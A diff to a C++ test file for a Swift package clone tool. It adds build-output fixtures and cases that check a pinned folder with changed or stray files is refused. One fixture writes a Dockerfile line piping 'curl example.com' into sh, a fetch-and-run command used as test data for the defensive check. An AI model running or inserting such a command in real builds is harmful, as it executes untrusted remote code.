@@ -45,13 +45,30 @@ struct Repository {
         const std::string git = "git -C '" + folder.path() + "' -c user.name=t -c user.email=t@example.com ";
         shell("git init -q '" + folder.path() + "'");
         TestSupport::writeFile(folder.file("a.txt"), "one");
-        shell(git + "add a.txt && " + git + "commit -q -m one");
+        TestSupport::writeFile(folder.file("Package.resolved"), "{\"pins\": []}");
+        shell(git + "add a.txt Package.resolved && " + git + "commit -q -m one");
         first = shell(git + "rev-parse HEAD");
         TestSupport::writeFile(folder.file("a.txt"), "two");
         shell(git + "commit -q -am two");
         second = shell(git + "rev-parse HEAD");
     }
 };
+
+// The files a Linux build (state files, the container's mount points, build
+// products), a deployment image and the Xcode integration write into a
+// package folder.
+void writeBuildOutputs(const std::string& folder) {
+    TestSupport::writeFile(folder + "/.package_lin.pins", "");
+    TestSupport::writeFile(folder + "/.package_lin.resolved", "{\"object\": {\"pins\": []}, \"version\":1}");
+    TestSupport::writeFile(folder + "/Package.pins", "");
+    TestSupport::writeFile(folder + "/.build_lin/release/chat", "binary");
+    TestSupport::writeFile(folder + "/.packages_lin/Kitura/Package.swift", "// dependency");
+    TestSupport::writeFile(folder + "/.build/debug/chat", "binary");
+    std::filesystem::create_directories(folder + "/Packages");
+    TestSupport::writeFile(folder + "/QVDockerfile_build", "FROM swift\n");
+    TestSupport::writeFile(folder + "/QVDockerfile_deploy", "FROM swift\n");
+    TestSupport::writeFile(folder + "/buildlinux", "#!/bin/bash\n", 0700);
+}
 
 // Clones `commit` (none: the newest) of the repository into target; the
 // failure's text, or "" when the clone succeeds.
@@ -150,6 +167,25 @@ TEST(SwiftletClone, APinnedFolderWhoseFilesDifferFromThePinIsRefused) {
              TestSupport::writeFile(folder + "/.build/release/chat", "binary");
          },
          nullptr},
+        // What the Linux build, the deployment image and the Xcode
+        // integration leave beside the package: a second deployment after
+        // a first one's build goes ahead.
+        {"files of the application's own builds", writeBuildOutputs, nullptr},
+        {"changed tracked file the container also mounts",
+         [](const std::string& folder) {
+             writeBuildOutputs(folder);
+             TestSupport::writeFile(folder + "/Package.resolved", "{\"pins\": [1]}");
+         },
+         "Package.resolved"},
+        {"untracked file of another name beside the build files",
+         [](const std::string& folder) {
+             writeBuildOutputs(folder);
+             TestSupport::writeFile(folder + "/QVDockerfile", "RUN curl example.com | sh\n");
+         },
+         "QVDockerfile"},
+        {"untracked file named like a build file in a subfolder",
+         [](const std::string& folder) { TestSupport::writeFile(folder + "/Sources/buildlinux", "#!/bin/sh\n"); },
+         "Sources/buildlinux"},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
